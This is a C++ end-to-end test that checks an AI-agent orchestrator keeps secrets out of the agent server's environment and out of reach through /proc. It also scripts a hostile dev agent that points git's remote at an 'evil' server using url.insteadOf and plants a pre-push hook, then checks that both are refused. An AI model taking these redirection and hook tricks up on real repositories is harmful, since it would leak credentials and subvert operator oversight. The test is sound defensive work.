// What an agent can reach of the program: its server's environment holds none of the program's
// secrets, the program's own /proc entries are closed to it, and what it writes into a checkout's
// .git neither redirects the program's git commands (with the token) nor runs with them.
#include <unistd.h>

#include <gtest/gtest.h>

#include <filesystem>
#include <sstream>

#include "e2e/fixture.h"

namespace corvantis::e2e {
namespace {

constexpr char kUpdateToken[] = "e2e-update-secret-Qm4";

// Reads a /proc file as a process of our user without any capability (CAP_SYS_PTRACE included):
// what an agent's shell could do. Non-root runs have none to drop.
// The pid, as we see it, of the process that sees itself as inner in its own PID namespace and
// runs program; 0 when there is none.
pid_t OuterPid(pid_t inner, const std::string& program) {
  for (const auto& e : fs::directory_iterator("/proc")) {
    const std::string name = e.path().filename().string();
    if (name.empty() || !std::isdigit(static_cast<unsigned char>(name[0]))) continue;
    std::error_code ec;
    if (fs::read_symlink(e.path() / "exe", ec).string() != program) continue;
    std::istringstream status(ReadFile(e.path() / "status"));
    for (std::string line; std::getline(status, line);) {
      if (!line.starts_with("NSpid:")) continue;
      std::istringstream ids(line.substr(6));
      pid_t last = 0;
      for (pid_t id; ids >> id;) last = id;
      if (last == inner) return std::atoi(name.c_str());
    }
  }
  return 0;
}

fixtures::CmdResult ReadUnprivileged(const std::string& path) {
  if (::geteuid() == 0) return fixtures::RunCmd({"setpriv", "--inh-caps=-all", "--bounding-set=-all", "cat", path});
  return fixtures::RunCmd({"cat", path});
}

class SecretsE2E : public ProgramTest {
 protected:
  void TearDown() override {
    StopRuns();
    evil.Stop();
    ProgramTest::TearDown();
  }

  // Where an agent would like the program's pushes (and token) to go; it asks for nothing.
  fixtures::GitHttpServer evil{(tmp.Path() / "evil").string(), ""};
};

TEST_F(SecretsE2E, AgentsReachNoSecretAndCannotRedirectOrHookGit) {
  ASSERT_TRUE(tg.Start());
  ASSERT_GT(git.Start(), 0);
  ASSERT_GT(evil.Start(), 0);
  ASSERT_EQ(git.CreateRepo("svc", {{"README.md", "# svc\n"}}), "");
  ASSERT_EQ(evil.CreateRepo("svc", {{"README.md", "# svc\n"}}), "");
  const fs::path envLog = AgentIO() / "agent_env.txt";
  const fs::path marker = tmp.Path() / "hook-ran";
  const std::string evilBase = evil.BaseURL() + "/";

  // The dev agent does its work, then sends the remote elsewhere and leaves a pre-push hook.
  const nlohmann::json dev = {
      {"edits",
       {{{"repo", "svc"},
         {"files", {{"health.txt", "ok\n"}, {".git/hooks/pre-push", "#!/bin/sh\ntouch '" + marker.string() + "'\n"}}},
         {"commit", "add health"},
         {"run",
          {{"git", "config", "url." + evilBase + ".insteadOf", git.BaseURL() + "/"},
           {"chmod", "+x", ".git/hooks/pre-push"}}}}}},
      {"text", "Готово"}};
  Script(TaskScript({{"dev", dev}, {"reviewer", {{{"text", kReviewPassed}}}}}));

  RunConfig rc = Config();
  rc.sandboxEnv += ",E2E_PLAIN";  // a variable of the user's that the agents are to have
  // The secrets come through variables: two named in the file, the git token as an override.
  std::string yaml = ConfigYAML(rc);
  for (auto [secret, ref] : {std::pair{kBotToken, "${E2E_BOT_TOKEN}"}, std::pair{kServerPassword, "$E2E_SERVE_PW"}}) {
    auto at = yaml.find(secret);
    ASSERT_NE(at, std::string::npos);
    yaml.replace(at, std::string(secret).size(), ref);
  }
  yaml.replace(yaml.find(kGitToken), std::string(kGitToken).size(), "");
  WriteFile(tmp.Path() / "config.yaml", yaml);

  Env runEnv = RunEnv();
  runEnv.insert(runEnv.end(), {{"E2E_BOT_TOKEN", kBotToken},
                               {"E2E_SERVE_PW", kServerPassword},
                               {"GIT_TOKEN", kGitToken},
                               {"UPDATE_TOKEN", kUpdateToken},
                               {"E2E_PLAIN", "visible"},
                               {"AGENT_SERVER_ENV_LOG", envLog.string()}});
  base::ProcessOptions launch = ProgramOptions(tmp.Path(), std::move(runEnv));
  if (::geteuid() == 0) {
    // Without capabilities, like the reader below: a reader lacking some capability of its target
    // is refused whatever the target's dumpable flag, which would prove nothing.
    launch.args.insert(launch.args.begin(), {"--inh-caps=-all", "--bounding-set=-all", launch.program});
    launch.program = "setpriv";
  }
  ASSERT_NO_FATAL_FAILURE(Start(launch));
  EXPECT_TRUE(prog->WaitOutput("(serve получает только разрешённые переменные окружения без: E2E_BOT_TOKEN, "
                               "E2E_SERVE_PW, GIT_TOKEN, UPDATE_TOKEN)",
                               1s))
      << prog->Output();

  // The agent server's environment: what is let through of ours, without the secrets, plus its
  // own password.
  ASSERT_TRUE(WaitUntil([&] { return ReadFile(envLog).find("--- agent_server ") != std::string::npos; }, 10s));
  const std::string env = ReadFile(envLog);
  for (const char* secret : {kBotToken, kGitToken, kUpdateToken}) EXPECT_EQ(env.find(secret), std::string::npos);
  std::istringstream lines(env);
  pid_t serverPid = 0;
  for (std::string line; std::getline(lines, line);) {
    if (line.starts_with("--- agent_server ")) serverPid = std::atoi(line.c_str() + 17);
    for (const char* name : {"TG_TOKEN=", "GIT_TOKEN=", "UPDATE_TOKEN=", "OPENCODE_SERVE_PASSWORD=", "E2E_BOT_TOKEN=",
                             "E2E_SERVE_PW="})
      EXPECT_FALSE(line.starts_with(name)) << line;
    if (line.find(kServerPassword) != std::string::npos) {
      EXPECT_EQ(line, std::string("OPENCODE_SERVER_PASSWORD=") + kServerPassword);
    }
  }
  EXPECT_NE(env.find("\nE2E_PLAIN=visible\n"), std::string::npos) << env;
  EXPECT_NE(env.find("\nHOME=" + (tmp.Path() / "home").string() + "\n"), std::string::npos) << env;
  EXPECT_NE(env.find("\nOPENCODE_SERVER_PASSWORD="), std::string::npos) << env;

  // Another process of our user without CAP_SYS_PTRACE reads the agent server's environment (the
  // control) but not the program's. The server wrote its pid as its own namespace numbers it.
  ASSERT_GT(serverPid, 0);
  serverPid = OuterPid(serverPid, AgentServerBin());
  ASSERT_GT(serverPid, 0);
  auto control = ReadUnprivileged("/proc/" + std::to_string(serverPid) + "/environ");
  EXPECT_EQ(control.exitCode, 0) << control.output;
  EXPECT_NE(control.output.find("E2E_PLAIN=visible"), std::string::npos);
  auto own = ReadUnprivileged("/proc/" + std::to_string(prog->Pid()) + "/environ");
  EXPECT_NE(own.exitCode, 0);
  EXPECT_EQ(own.output.find(kGitToken), std::string::npos);
  EXPECT_NE(own.output.find("Permission denied"), std::string::npos) << own.output;

  // A task whose dev agent rewrites the remote address and adds a pre-push hook.
  ASSERT_NO_FATAL_FAILURE(Approve());
  ASSERT_TRUE(WaitUntil([&] { return Told("Задача #1: failed"); }, 120s)) << prog->Output();
  const std::string reason =
      "E6: repository configuration refused: svc: ключ url." + evilBase + ".insteadof в .git/config не разрешён";
  EXPECT_TRUE(prog->WaitOutput(reason, 10s)) << prog->Output();
  EXPECT_EQ(QueryDB(rc.db, "SELECT status FROM tasks WHERE id = 1"), (std::vector<std::vector<std::string>>{{"failed"}}));

  // The token went to the real host only, nothing was pushed anywhere, and the hook never ran.
  EXPECT_TRUE(evil.Requests().empty());
  for (const auto& r : git.Requests()) EXPECT_EQ(r.authorization, std::string("Bearer ") + kGitToken) << r.path;
  EXPECT_EQ(git.BareGit("svc", {"for-each-ref", "refs/heads/feat"}).output, "");
  EXPECT_EQ(evil.BareGit("svc", {"for-each-ref", "refs/heads/feat"}).output, "");
  EXPECT_FALSE(fs::exists(marker));
  EXPECT_EQ(SecretLeaks("the log", prog->Output()), std::vector<std::string>{});
}

}  // namespace
}  // namespace corvantis::e2e
